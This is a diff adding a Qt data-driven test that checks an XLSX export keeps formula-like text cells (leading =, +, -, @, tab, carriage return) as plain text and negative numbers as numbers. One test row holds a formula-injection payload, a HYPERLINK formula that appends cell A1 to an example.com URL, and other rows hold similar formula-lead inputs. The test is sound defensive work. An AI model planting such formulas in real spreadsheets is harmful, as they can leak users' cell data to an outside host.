@@ -199,6 +199,66 @@ void TestXlsxServer::partialWorkbookShownAfterError()
     QVERIFY(!cells.contains(QStringLiteral("A11")));
 }
 
+// A text a spreadsheet program would take as a formula, written through the export's cell operation,
+// reads back from the file as the text it is, without the apostrophe that keeps it text in the
+// application; a negative number stays a number.
+void TestXlsxServer::textCellsReadBackAsTyped_data()
+{
+    QTest::addColumn<QString>("written"); // "text" or "number"
+    QTest::addColumn<QString>("input");
+    QTest::addColumn<QString>("type");
+    QTest::addColumn<QJsonValue>("value");
+    const QString link = QStringLiteral("=HYPERLINK(\"http://example.com/?\"&A1,\"ok\")");
+    QTest::newRow("=") << "text" << link << "s" << QJsonValue(link);
+    QTest::newRow("+") << "text"
+                       << "+7 (495) 123"
+                       << "s" << QJsonValue("+7 (495) 123");
+    QTest::newRow("-") << "text"
+                       << "-2+3"
+                       << "s" << QJsonValue("-2+3");
+    QTest::newRow("@") << "text"
+                       << "@SUM(1+1)"
+                       << "s" << QJsonValue("@SUM(1+1)");
+    QTest::newRow("tab") << "text"
+                         << "\t=1+1"
+                         << "s" << QJsonValue("\t=1+1");
+    QTest::newRow("CR") << "text"
+                        << "\r=1+1"
+                        << "s" << QJsonValue("\r=1+1");
+    QTest::newRow("an ordinary name") << "text"
+                                      << "Линия 1, пост 2"
+                                      << "s" << QJsonValue("Линия 1, пост 2");
+    QTest::newRow("a negative number") << "number"
+                                       << "-5"
+                                       << "n" << QJsonValue(-5);
+}
+
+void TestXlsxServer::textCellsReadBackAsTyped()
+{
+    QFETCH(QString, written);
+    QFETCH(QString, input);
+    QFETCH(QString, type);
+    QFETCH(QJsonValue, value);
+    Rig rig;
+    QVERIFY(rig.excel.ExcelStart(true, true));
+    rig.excel.ExcelNewBook();
+    if (written == "text")
+        rig.excel.ExcelSetText(9, 2, input);
+    else
+        rig.excel.ExcelSetNumber(9, 2, input);
+    rig.server.handlerFinished();
+    QCOMPARE(rig.opened.size(), 1);
+
+    const XlsxReadBack read = readXlsx(rig.opened[0].toLocalFile());
+    if (!read.skip.isEmpty())
+        QSKIP(qPrintable(read.skip));
+    QVERIFY2(read.error.isEmpty(), qPrintable(read.error));
+    const QJsonObject cell =
+        read.content[QStringLiteral("cells")].toObject()[QStringLiteral("B9")].toObject();
+    QCOMPARE(cell[QStringLiteral("type")].toString(), type);
+    QCOMPARE(cell[QStringLiteral("value")], value);
+}
+
 void TestXlsxServer::sheetNameRefused_data()
 {
     QTest::addColumn<QString>("name");
